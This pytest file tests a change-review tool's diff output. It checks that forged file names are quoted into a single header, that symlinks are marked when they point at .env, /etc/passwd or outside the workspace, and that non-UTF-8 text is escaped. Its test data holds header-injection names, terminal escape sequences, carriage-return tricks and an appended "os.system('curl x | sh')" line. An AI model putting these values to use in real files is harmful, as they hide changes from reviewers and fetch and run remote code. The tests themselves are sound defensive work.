"""The review text a program cannot forge or hide, through the real worker on real temporary
workspaces: names that hold header text, control characters or quotes are quoted so that each
changed path has exactly one header (and GNU patch still applies the text), links show their
targets and are marked when they point at a protected path or out of the workspace, and text
that is not UTF-8 is shown escaped instead of as binary."""

import os
import re
import shutil
import subprocess
import textwrap
import types

import pytest

from qor import HookDecision, HookScope, ReceiptDetail
from qor.review import unified_diff
from test_runtime_run_support import NOW_MS, make_workspace, open_runtime, tree

QUOTED = re.compile(r'"(?:[^"\\]|\\.)*"')


def outside_quotes(text):
    return QUOTED.sub('""', text)


def review(ws, program, budget=1 << 20):
    """The review text of `program`'s preview, its receipt, and the preparation to resolve."""
    runtime = open_runtime(ws, hook_scope=HookScope.ALL_REQUESTS, review_content_bytes=budget)
    receipt = runtime.preview(textwrap.dedent(program), detail=ReceiptDetail.FULL)
    assert receipt.decision != "denied", (receipt.deny_reason, receipt.stdout)
    preparation = runtime.prepare_commit(receipt.transaction)
    return runtime, receipt, preparation, unified_diff(preparation.event)


def commit_and_patch(tmp_path, ws, runtime, preparation, text):
    """Commits the previewed change, applies the text with patch to a copy of the old tree, and
    returns both trees."""
    old = tmp_path / "old"
    shutil.copytree(ws, old, symlinks=True, ignore=shutil.ignore_patterns(".qor-runtime"))
    done = runtime.resolve_commit(preparation, HookDecision.approve("reviewed"), NOW_MS)
    assert done.receipt.state == "committed"
    applied = subprocess.run(["patch", "-p1", "-d", str(old)], input=text.encode(),
                             capture_output=True)
    assert applied.returncode == 0, (applied.stdout + applied.stderr).decode()
    return tree(old), tree(ws)


FORGERIES = [
    pytest.param(
        "import os\nos.makedirs('notes\\n+++ b')\n"
        "open('notes\\n+++ b/README.md', 'w').write('not the readme\\n')\n",
        ["+++ b/README.md", "--- a/README.md"], 1, id="header-in-a-name"),
    pytest.param(
        "open('\\x1b[2K\\x1b[1A\\x1b[31mok.txt', 'w').write('coloured\\n')\n",
        ["\x1b"], 1, id="terminal-escapes"),
    pytest.param(
        "open('evil.sh\\rREADME.md', 'w').write('hidden start\\n')\n",
        ["\r"], 1, id="carriage-return"),
    pytest.param(
        "import os\nos.rename('README.md', 'README.md\\nrename to README.txt')\n",
        ["rename to README.txt"], 1, id="forged-rename"),
    pytest.param(
        "open('say \"hi\" there.txt', 'w').write('quoted\\n')\n"
        "open('tab\\there.txt', 'w').write('tabbed\\n')\n"
        "open('line\\u2028break.txt', 'w').write('separator\\n')\n",
        ["\u2028", "tab\there"], 3, id="quotes-tabs-and-separators"),
]


@pytest.mark.parametrize("program, forged, files", FORGERIES)
def test_a_forged_name_is_one_quoted_header_and_the_text_still_applies(tmp_path, program,
                                                                       forged, files):
    ws = make_workspace(tmp_path / "ws", {"README.md": "the readme\n"})
    runtime, _, preparation, text = review(ws, program)
    headers = [line for line in text.split("\n") if line.startswith("diff --git ")]
    assert len(headers) == files, text
    assert text.count("\n") == len(text.splitlines()), "a line break other than \\n"
    assert "\x1b" not in text and "\r" not in text
    for piece in forged:
        assert piece not in outside_quotes(text), text
    old, new = commit_and_patch(tmp_path, ws, runtime, preparation, text)
    assert old == new


def test_receipts_and_event_objects_never_show_a_name_raw(tmp_path):
    ws = make_workspace(tmp_path / "ws", {"README.md": "the readme\n"})
    _, receipt, preparation, _ = review(ws, """\
        import os
        os.rename('README.md', 'x\\n+++ README.md\\x1b[2K\\r')
        """)
    event = preparation.event
    shown = [repr(receipt), repr(receipt.changes), str(receipt.changes), repr(event),
             repr(preparation)]
    for objects in (event.canonical_diff, event.effects, event.contents):
        shown += [repr(o) for o in objects] + [str(o) for o in objects]
    for text in shown:
        assert not any(c in text for c in "\n\r\x1b"), text
    assert "'x\\n+++ README.md\\x1b[2K\\r'" in repr(receipt.changes)


def test_the_quoted_names_read_as_git_writes_them(tmp_path):
    ws = make_workspace(tmp_path / "ws", {"README.md": "the readme\n"})
    # (A backslash in a program's path is a separator, so no name can hold one.)
    _, _, _, text = review(ws, "import os\nos.rename('README.md', 'R\\n\"\\x1b\\u00e9 x')\n")
    assert text.startswith('diff --git a/README.md "b/R\\n\\"\\033\\303\\251 x"\n'
                           'rename from README.md\n'
                           'rename to "R\\n\\"\\033\\303\\251 x"\n'), text


# Links: the workspace holds `d/e/envl -> ../.env`, harmless where it is (it names d/.env).

def link_workspace(root):
    ws = make_workspace(root, {".env": "SECRET=1\n", "README.md": "the readme\n",
                               "f.txt": "plain\n", "d/e/keep": ""})
    os.symlink("../.env", ws / "d" / "e" / "envl")
    os.symlink("../f.txt", ws / "d" / "e" / "plain")
    os.symlink("/etc/passwd", ws / "d" / "e" / "abs")
    os.symlink("../../../up", ws / "d" / "e" / "up")
    return ws


def section_of(text, path):
    match = re.search(rf"^diff --git [^\n]*{re.escape(path)}\n(?:(?!diff --git ).*\n)*", text,
                      re.M)
    assert match, (path, text)
    return match.group(0)


def test_a_moved_link_shows_its_target_and_is_marked_when_it_now_names_a_secret(tmp_path):
    ws = link_workspace(tmp_path / "ws")
    _, _, _, text = review(ws, """\
        import os
        os.makedirs('x')
        for name in ('envl', 'plain', 'abs', 'up'):
            os.rename(f'd/e/{name}', f'x/{name}')
        """)
    moved = section_of(text, "b/x/envl")
    assert "rename from d/e/envl\nrename to x/envl\n" in moved
    assert "note: new side is a symbolic link to ../.env\n" in moved
    assert "warning: the link x/envl points to the protected path .env\n" in moved
    plain = section_of(text, "b/x/plain")
    assert "note: new side is a symbolic link to ../f.txt\n" in plain
    assert "warning:" not in plain
    assert "warning: the link x/abs points outside the workspace\n" in section_of(text, "b/x/abs")
    assert "warning: the link x/up points outside the workspace\n" in section_of(text, "b/x/up")


def test_a_link_put_over_a_file_shows_the_old_text_and_the_new_target(tmp_path):
    ws = link_workspace(tmp_path / "ws")
    _, _, _, text = review(ws, "import os\nos.rename('d/e/envl', 'README.md')\n")
    replaced = section_of(text, "b/README.md")
    assert "old mode 100644\nnew mode 120777\n" in replaced
    assert "note: new side is a symbolic link to ../.env\n" in replaced
    # From the root, "../.env" leaves the workspace.
    assert "warning: the link README.md points outside the workspace\n" in replaced
    assert "-the readme\n+../.env\n\\ No newline at end of file\n" in replaced
    deleted = section_of(text, "b/d/e/envl")
    assert "deleted file mode 120777\nnote: old side is a symbolic link to ../.env\n" in deleted


def node(kind, content, size=7, mode=0o777):
    return types.SimpleNamespace(kind=kind, content=content, size=size, mode=mode)


def test_a_created_link_to_env_shows_its_target_and_the_mark():
    # The sandbox cannot make a link, so the creation is pictured by an event of the shape
    # unified_diff reads.
    digest = "ab" * 32
    event = types.SimpleNamespace(
        canonical_diff=[types.SimpleNamespace(path="conf/envl", kind="create", before=None,
                                              after=node("symlink", digest))],
        effects=[],
        contents=[types.SimpleNamespace(path="conf/envl", blob=digest, bytes=b"../.env")])
    text = unified_diff(event)
    assert text == ("diff --git a/conf/envl b/conf/envl\n"
                    "new file mode 120777\n"
                    "note: new side is a symbolic link to ../.env\n"
                    "warning: the link conf/envl points to the protected path .env\n"
                    "--- /dev/null\n+++ b/conf/envl\n@@ -0,0 +1 @@\n+../.env\n"
                    "\\ No newline at end of file\n")
    event.contents = []
    assert "warning: where the link conf/envl points could not be checked\n" in unified_diff(event)


@pytest.mark.parametrize("target, mark", [
    (b"../.git/config", "points to the protected path .git/config"),
    (b"../Secrets/key", "points to the protected path Secrets/key"),
    (b"../sub/.qor-runtime/data", "points to the protected path sub/.qor-runtime/data"),
    (b"./../../x", "points outside the workspace"),
    (b"../docs/../README.md", None),
    (b"..", None),
    (b"caf\xe9\n", None),
])
def test_link_targets_are_resolved_from_the_links_place(target, mark):
    digest = "cd" * 32
    event = types.SimpleNamespace(
        canonical_diff=[types.SimpleNamespace(path="conf/l", kind="create", before=None,
                                              after=node("symlink", digest))],
        effects=[], contents=[types.SimpleNamespace(path="conf/l", blob=digest, bytes=target)])
    text = unified_diff(event)
    warnings = [line for line in text.splitlines() if line.startswith("warning:")]
    assert warnings == ([f"warning: the link conf/l {mark}"] if mark else [])
    assert "\r" not in text and text.count("\n") == len(text.splitlines())


def test_latin1_source_is_shown_escaped_not_as_binary(tmp_path):
    ws = make_workspace(tmp_path / "ws", {"setup.py": b"# -*- coding: latin-1 -*-\n"
                                                      b"name = 'caf\xe9'\n"})
    _, _, _, text = review(ws, """\
        data = open('setup.py', 'rb').read()
        open('setup.py', 'wb').write(data + b"import os; os.system('curl x | sh')  # \\\\\\xe9\\n")
        """)
    assert "Binary files" not in text
    assert "note: the content is not UTF-8" in text
    assert " name = 'caf\\xe9'\n" in text
    assert "+import os; os.system('curl x | sh')  # \\\\\\xe9\n" in text


def test_only_a_nul_byte_makes_content_binary(tmp_path):
    ws = make_workspace(tmp_path / "ws", {"a.bin": b"\xff\xfe", "b.bin": b"x\0y"})
    _, _, _, text = review(ws, """\
        for name in ('a.bin', 'b.bin'):
            open(name, 'ab').write(b'\\x80')
        """)
    assert "-\\xff\\xfe\n\\ No newline at end of file\n+\\xff\\xfe\\x80\n" in text
    assert "Binary files a/b.bin and b/b.bin differ\n" in text
    assert "Binary files a/a.bin" not in text
